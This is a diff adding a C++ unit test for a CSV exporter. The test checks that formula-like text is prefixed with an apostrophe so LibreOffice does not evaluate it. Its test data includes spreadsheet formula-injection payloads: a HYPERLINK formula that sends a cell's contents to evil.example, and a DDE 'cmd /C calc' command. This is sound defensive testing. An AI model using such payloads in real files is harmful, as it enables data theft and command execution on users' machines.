@@ -335,3 +335,73 @@ TEST(RawCsv, PythonsCsvModuleReadsEveryFieldBack) {
   EXPECT_EQ(bytes.substr(0, 3), "Id,");
   EXPECT_EQ(bytes.substr(bytes.size() - 2), "\r\n");
 }
+
+// Texts a spreadsheet would run as formulas get a leading apostrophe, so
+// LibreOffice opens the file with no formula in it; numbers stay numbers
+// (-12.5 is no formula). With the setting that keeps them, the same file
+// holds the texts as stored and LibreOffice evaluates the first.
+TEST(RawCsv, FormulaTextsAreNeutralisedUnlessKept) {
+  TempDir dir;
+  sqlite::Database db(dir.file("formulas.db"), sqlite::OpenMode::Create);
+  // A column without affinity keeps each value's own type.
+  db.exec(
+      "CREATE TABLE t(v, \"=Head\" TEXT);"
+      "INSERT INTO t VALUES ('=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")', 'a'),"
+      " ('+cmd|'' /C calc''!A0', 'b'), ('@SUM(1)', 'c'), ('-2+3', 'd'), (char(9) || '=1+2', 'e'),"
+      " (char(13) || '=1+2', 'f'), (-12.5, 'g'), (-7, 'h'), ('-12.5', 'i'), ('plain', 'j');");
+  const std::vector<std::string> stored = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+                                           "+cmd|' /C calc'!A0", "@SUM(1)", "-2+3", "\t=1+2", "\r=1+2",
+                                           "-12.5", "-7", "-12.5", "plain"};
+  const std::vector<bool> isText = {true, true, true, true, true, true, false, false, true, true};
+  const std::string neutralised = dir.file("neutralised.csv"), kept = dir.file("kept.csv");
+  {
+    engine::RawRows rows(db.prepare("SELECT * FROM t"));
+    exporting::writeRawCsv(rows, neutralised, true);
+    engine::RawRows again(db.prepare("SELECT * FROM t"));
+    exporting::writeRawCsv(again, kept, true, exporting::CsvFormulas::Keep);
+  }
+  auto readCsv = [](const std::string& file) {
+    std::string out;
+    const std::string script =
+        "import csv, json, sys\n"
+        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+        "    print(json.dumps([row[0] for row in csv.reader(f, strict=True)]))\n";
+    EXPECT_EQ(quorlin::testing::runProgram({"/usr/bin/python3", "-c", script, file}, &out), 0) << file;
+    return json::parse(out).get<std::vector<std::string>>();
+  };
+  std::vector<std::string> guarded = {"v"}, asStored = {"v"};
+  for (std::size_t i = 0; i < stored.size(); ++i) {
+    const bool formulaLike = isText[i] && std::string("=+-@\t\r").find(stored[i][0]) != std::string::npos;
+    guarded.push_back((formulaLike ? "'" : "") + stored[i]);
+    asStored.push_back(stored[i]);
+  }
+  EXPECT_EQ(readCsv(neutralised), guarded);
+  EXPECT_EQ(readCsv(kept), asStored);
+  EXPECT_EQ(quorlin::testing::readFile(neutralised).substr(0, 10), "v,'=Head\r\n") << "a field name is a text too";
+
+  // LibreOffice's own reading, each cell's type as openpyxl finds it in the
+  // workbook LibreOffice made: 'f' would be a formula, 'n' a number. The
+  // file's numbers have a '.', whatever the locale: comma-separated, quoted
+  // by '"', UTF-8, from the first line, read as US English.
+  const auto books = quorlin::testing::convertAllWithLibreOffice({neutralised, kept}, "xlsx", dir.path(), ".xlsx",
+                                                                 "CSV:44,34,76,1,,1033");
+  ASSERT_FALSE(books[0].empty() || books[1].empty()) << "LibreOffice wrote no workbook";
+  auto cellTypes = [](const std::string& book) {
+    std::string out;
+    const std::string script =
+        "import json, sys, openpyxl\n"
+        "sheet = openpyxl.load_workbook(sys.argv[1]).active\n"
+        "print(json.dumps([[c.data_type, c.value] for c in sheet['A']]))\n";
+    EXPECT_EQ(quorlin::testing::runProgram({"/usr/bin/python3", "-c", script, book}, &out), 0) << book;
+    return json::parse(out);
+  };
+  const json safe = cellTypes(books[0]), unsafe = cellTypes(books[1]);
+  ASSERT_EQ(safe.size(), stored.size() + 1) << safe.dump();
+  for (std::size_t i = 0; i < stored.size(); ++i) {
+    EXPECT_EQ(safe[i + 1][0], isText[i] ? "s" : "n") << stored[i] << ": " << safe[i + 1].dump();
+    if (!isText[i]) {
+      EXPECT_EQ(safe[i + 1][1].dump(), stored[i]);
+    }
+  }
+  EXPECT_EQ(unsafe[1][0], "f") << "the kept file's first text is a formula to LibreOffice: " << unsafe.dump();
+}
